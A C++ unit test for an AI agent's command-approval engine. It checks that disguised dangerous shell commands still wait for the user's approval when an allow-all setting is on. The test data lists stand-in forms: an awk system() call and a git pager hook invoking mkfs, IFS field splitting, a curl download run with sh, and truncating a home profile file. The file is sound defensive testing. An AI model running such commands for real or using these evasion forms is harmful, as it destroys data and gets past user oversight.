// Dangerous commands that only show what they do once read through (a program's execution hook,
// field splitting, a download run in a second step, truncating the home folder's own files) wait
// for the user in a turn with every command allowed. Every command is a harmless stand-in: the
// programs do not exist, the download goes to a closed loopback port, and the file is the test's.
#include <gtest/gtest.h>

#include "engine/turns/tool_turn_rig.hpp"
#include "tools/confinement.hpp"

namespace dangerous_forms_turn {

struct DangerousFormsTurn : tool_turn_rig::ToolTurn {};

TEST_F(DangerousFormsTurn, ReadThroughFormsWaitInAllowAllMode) {
    config("approval_mode = \"auto_read\"\nauto_allow_all_commands = true");
    const std::vector<std::string> dangerous = {
        "awk 'BEGIN { system(\"mkfs.vexalo-stand-in /dev/null\") }'",
        "git -c core.pager='mkfs.vexalo-stand-in /dev/null' log -1",
        "IFS=,; x=mkfs.vexalo-stand-in,/dev/null; $x",
        "curl -so x http://127.0.0.1:9/x; sh x",
        "truncate -s 0 ~/.vexalo-stand-in-profile",
    };
    tool_turn_rig::ToolCalls calls;
    for (const std::string& command : dangerous) calls.push_back({"run_command", {{"command", command}}});
    calls.push_back({"run_command", {{"command", "echo plain"}}});
    auto turn = run_calls("dg1", calls);
    for (std::size_t i = 0; i < dangerous.size(); ++i) {
        const std::string id = "c" + std::to_string(i);
        SCOPED_TRACE(dangerous[i]);
        app::Json card = wait_call(id);
        EXPECT_TRUE(card["requires_approval"].get<bool>());
        answer("dg1", id, false);
    }
    const std::string last = "c" + std::to_string(dangerous.size());
    app::Json plain = wait_call(last);
    // Without the confinement every command asks; with it, the harmless one runs unasked.
    EXPECT_EQ(plain["requires_approval"].get<bool>(), !tools::confinement::available());
    if (plain["requires_approval"].get<bool>()) answer("dg1", last, true);
    ASSERT_TRUE(turn.get().ok());
    for (std::size_t i = 0; i < dangerous.size(); ++i)
        EXPECT_TRUE(result_of("c" + std::to_string(i)).is_null()) << dangerous[i];
    EXPECT_NE(result_of(last)["output"].get<std::string>().find("plain"), std::string::npos);
}

}  // namespace dangerous_forms_turn
